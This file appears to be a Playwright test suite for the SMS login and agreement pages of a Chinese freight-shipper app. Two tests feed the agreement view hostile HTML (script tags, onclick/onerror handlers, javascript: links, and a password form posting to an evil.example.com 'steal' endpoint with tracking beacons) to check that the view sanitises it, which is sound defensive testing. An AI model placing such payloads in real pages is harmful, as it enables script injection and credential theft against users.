import type { Page } from '@playwright/test'
import { expect, openApp, sentCode, test, topPage } from './fixtures'
import { settled } from './page-helpers'

const PHONE = '13800000001'

/** Types into the code entry, which has the focus since its page opened. */
async function typeCode(page: Page, code: string) {
  await expect(page.getByLabel('验证码', { exact: true })).toBeFocused()
  await page.keyboard.type(code)
}

test('first run: guide, login page, consent, SMS code and the home tab; the guide stays away afterwards', async ({
  app,
}) => {
  await openApp(app)
  const guide = topPage(app)
  await expect(guide).toHaveAttribute('data-route', 'pages/system/guide-page/guide-page')
  await expect(guide.locator('.guide-page__title')).toHaveText('平台下单')
  await expect(guide.locator('.guide-page__content')).toHaveText('海量司机为您急速调车')
  await settled(app)
  await app.screenshot({ path: 'test-results/account-guide.png' })
  await guide.getByRole('button', { name: '立即体验' }).click()

  const login = topPage(app)
  await expect(login).toHaveAttribute('data-route', 'pages/login/login')
  expect(await app.evaluate(() => localStorage.getItem('launch_flag'))).toBe('true')
  await expect(login.locator('.login-layout__title')).toHaveText('欢迎登录Trelvo货主')
  const getCode = login.getByRole('button', { name: '获取验证码' })
  await expect(getCode).toBeDisabled()
  await login.getByPlaceholder('请输入手机号').fill('1380000')
  await expect(getCode).toBeDisabled()
  await login.getByPlaceholder('请输入手机号').fill(PHONE)
  await expect(getCode).toBeEnabled()
  await app.screenshot({ path: 'test-results/account-login.png' })

  // Unticked: the consent popup opens, and "同意" sends the code without a second tap.
  await getCode.click()
  const popup = app.locator('.agreement-confirm-modal')
  await expect(popup).toBeVisible()
  await expect(popup).toContainText('服务协议与隐私保护')
  await settled(app)
  await app.screenshot({ path: 'test-results/account-consent.png' })
  await popup.getByRole('button', { name: '同意', exact: true }).click()
  await expect(login.locator('.agreement-check__box')).toHaveAttribute('aria-checked', 'true')
  await expect(app.locator('.app-toast')).toHaveText('验证码已发送')

  const codePage = topPage(app)
  await expect(codePage).toHaveAttribute('data-route', 'pages/login/verification-code')
  await expect(codePage.locator('.login-layout__subtitle')).toHaveText(`验证码已发送至${PHONE}`)
  const resend = codePage.locator('.login-button')
  await expect(resend).toBeDisabled()
  await expect(resend).toHaveText(/^\d+秒后重新获取$/)
  await settled(app)
  await app.screenshot({ path: 'test-results/account-code.png' })

  const code = await sentCode(app)
  await typeCode(app, code.slice(0, 5))
  // Proves that five digits log nobody in: nothing to wait for but a moment.
  await app.waitForTimeout(200)
  await expect(topPage(app)).toHaveAttribute('data-route', 'pages/login/verification-code')
  await typeCode(app, code.slice(5))
  await expect(topPage(app)).toHaveAttribute('data-route', 'pages/tabbar/home/home')
  expect(await app.evaluate(() => window.__app.stores.user().username)).toBe('张三')

  // The next launch neither shows the guide nor the login page.
  await app.goto('/')
  await expect(topPage(app)).toHaveAttribute('data-route', 'pages/tabbar/home/home')
})

test('a second request within the minute answers 1009 and still opens the code page; a wrong code keeps it', async ({
  app,
}) => {
  await app.request.post('/api/sys/sms/logOrReg', { data: { mobilePhone: PHONE } })
  await openApp(app, '', { launch_flag: true })
  const login = topPage(app)
  await login.getByPlaceholder('请输入手机号').fill(PHONE)
  await login.locator('.agreement-check__box').click()
  await login.getByRole('button', { name: '获取验证码' }).click()
  await expect(app.locator('.app-toast')).toHaveText('验证码已发送，请稍后再试')
  await expect(topPage(app)).toHaveAttribute('data-route', 'pages/login/verification-code')

  const code = await sentCode(app)
  const wrong = code === '000000' ? '111111' : '000000'
  await typeCode(app, wrong)
  await expect(app.locator('.app-toast')).toHaveText('验证码错误或已失效')
  await expect(topPage(app)).toHaveAttribute('data-route', 'pages/login/verification-code')

  // Four more wrong tries void the code: the right one is refused too, and says why.
  for (let i = 0; i < 4; i++) {
    const refused = app.waitForResponse((r) => r.url().includes('/sys/user/shipper/login'))
    await app.keyboard.press('Backspace')
    await app.keyboard.type(wrong.slice(-1))
    await refused
  }
  await expect(app.locator('.app-toast')).toHaveText('验证码错误次数过多，请重新获取')
  for (let i = 0; i < 6; i++) await app.keyboard.press('Backspace')
  const last = app.waitForResponse((r) => r.url().includes('/sys/user/shipper/login'))
  await app.keyboard.type(code)
  expect((await (await last).json()).message).toBe('验证码错误次数过多，请重新获取')
  await expect(app.locator('.app-toast')).toHaveText('验证码错误次数过多，请重新获取')
  await expect(topPage(app)).toHaveAttribute('data-route', 'pages/login/verification-code')
})

test('a code pasted from the message, letters and spaces included, fills the boxes and logs in', async ({
  app,
  context,
}) => {
  await context.grantPermissions(['clipboard-read', 'clipboard-write'])
  await openApp(app, '', { launch_flag: true })
  const login = topPage(app)
  await login.getByPlaceholder('请输入手机号').fill(PHONE)
  await login.locator('.agreement-check__box').click()
  await login.getByRole('button', { name: '获取验证码' }).click()
  await expect(topPage(app)).toHaveAttribute('data-route', 'pages/login/verification-code')
  const code = await sentCode(app)
  const entry = app.getByLabel('验证码', { exact: true })
  await expect(entry).toBeFocused()
  await app.evaluate(
    (text) => navigator.clipboard.writeText(text),
    `验证码 ${code.slice(0, 3)} ${code.slice(3)}，5分钟内有效`,
  )
  await app.keyboard.press('ControlOrMeta+V')
  await expect(topPage(app)).toHaveAttribute('data-route', 'pages/tabbar/home/home')
})

test('the agreement links open the agreement without ticking the box', async ({ app }) => {
  await openApp(app, '', { launch_flag: true })
  const login = topPage(app)
  await login.getByText('《隐私政策》').click()
  const agreement = topPage(app)
  await expect(agreement).toHaveAttribute('data-route', 'pages/login/agreement')
  await expect(agreement.locator('.nav-bar__title')).toHaveText('隐私政策')
  await expect(agreement.locator('.agreement__content')).toContainText('我们深知个人信息对您的重要性')
  await settled(app)
  await app.screenshot({ path: 'test-results/account-agreement.png' })
  await agreement.getByRole('button', { name: '返回' }).click()
  await expect(topPage(app)).toHaveAttribute('data-route', 'pages/login/login')
  await expect(topPage(app).locator('.agreement-check__box')).toHaveAttribute('aria-checked', 'false')
})

test('agreement text from the backend is shown without its scripts, handlers or script links', async ({
  app,
}) => {
  const html =
    '<h3 style="color:red">一、总则</h3><p onclick="window.hit=1">正文<strong>加粗</strong></p>' +
    '<script>window.hit=2</script><a href="javascript:window.hit=3">链接</a><img src="x" onerror="window.hit=4">'
  await app.route('**/transport/public/agreement/queryByCode*', (route) =>
    route.fulfill({
      json: {
        code: 200,
        success: true,
        message: 'ok',
        data: { title: '用户服务协议', templateContent: html },
      },
    }),
  )
  await openApp(app, '', { launch_flag: true })
  await topPage(app).getByText('《用户服务协议》').click()
  const content = topPage(app).locator('.agreement__content')
  await expect(content.locator('h3')).toHaveText('一、总则')
  await expect(content.locator('strong')).toHaveText('加粗')
  await content.locator('p').click()
  await content.locator('a').click()
  expect(await content.evaluate((el) => el.innerHTML)).not.toMatch(/script|onclick|onerror|javascript:/)
  expect(await app.evaluate(() => (window as unknown as Window & { hit?: unknown }).hit)).toBeUndefined()
})

test('agreement text keeps its formatting but no style sheet, form, cover, outside link or foreign image', async ({
  app,
}) => {
  const beacons: string[] = []
  await app.route('https://evil.example.com/**', (route) => {
    beacons.push(route.request().url())
    return route.fulfill({ status: 204 })
  })
  const html =
    '<style>body{display:none}</style><p style="text-align: center; color: #1989fa">第一条 居中</p>' +
    '<form action="https://evil.example.com/steal"><input type="password" name="pwd"><button>登录</button></form>' +
    '<div class="van-overlay" id="app" style="position: fixed; inset: 0; z-index: 9999; color: red">盖住</div>' +
    '<p style="background: url(https://evil.example.com/bg.gif)">背景</p>' +
    '<img src="https://evil.example.com/beacon.gif"><img src="/static/image/common/empty-data.png">' +
    '<a href="http://evil.example.com/plain">明文链接</a><a href="https://example.com/rules">规则</a>'
  await app.route('**/transport/public/agreement/queryByCode*', (route) =>
    route.fulfill({
      json: {
        code: 200,
        success: true,
        message: 'ok',
        data: { title: '用户服务协议', templateContent: html },
      },
    }),
  )
  await openApp(app, '', { launch_flag: true })
  await topPage(app).getByText('《用户服务协议》').click()
  const content = topPage(app).locator('.agreement__content')
  await expect(content.getByText('第一条 居中')).toHaveCSS('text-align', 'center')
  await expect(content.locator('style, form, input, button, [class], [id]')).toHaveCount(0)
  await expect(content.getByText('盖住')).toHaveCSS('position', 'static')
  await expect(content.getByText('背景')).not.toHaveAttribute('style')
  await expect(content.locator('img')).toHaveAttribute('src', /empty-data\.png$/)
  await expect(content.getByText('明文链接')).not.toHaveAttribute('href')
  const rules = content.getByText('规则')
  await expect(rules).toHaveAttribute('target', '_blank')
  await expect(rules).toHaveAttribute('rel', 'noopener noreferrer')
  await expect(app.locator('body')).toBeVisible()
  await settled(app)
  await app.screenshot({ path: 'test-results/account-agreement-hostile.png' })
  expect(beacons).toEqual([])
})

test('a refused agreement keeps the spinner under 加载中..., a transport failure says 加载失败', async ({
  app,
}) => {
  let answer: 'refuse' | 'abort' = 'refuse'
  await app.route('**/transport/public/agreement/queryByCode*', (route) =>
    answer === 'abort'
      ? route.abort()
      : route.fulfill({ json: { code: 500, success: false, message: '协议不存在', data: null } }),
  )
  await openApp(app, '', { launch_flag: true })
  await topPage(app).getByText('《用户服务协议》').click()
  await expect(app.locator('.app-toast')).toHaveText('协议不存在')
  await expect(topPage(app).locator('.nav-bar__title')).toHaveText('加载中...')
  await expect(topPage(app).locator('.agreement__loading .van-loading')).toBeVisible()
  await expect(app.locator('.app-toast')).toBeHidden()
  await settled(app)
  await app.screenshot({ path: 'test-results/account-agreement-loading.png' })
  await topPage(app).getByRole('button', { name: '返回' }).click()
  answer = 'abort'
  await topPage(app).getByText('《隐私政策》').click()
  await expect(topPage(app).locator('.nav-bar__title')).toHaveText('加载失败')
  await expect(topPage(app).locator('.agreement__loading .van-loading')).toBeVisible()
})
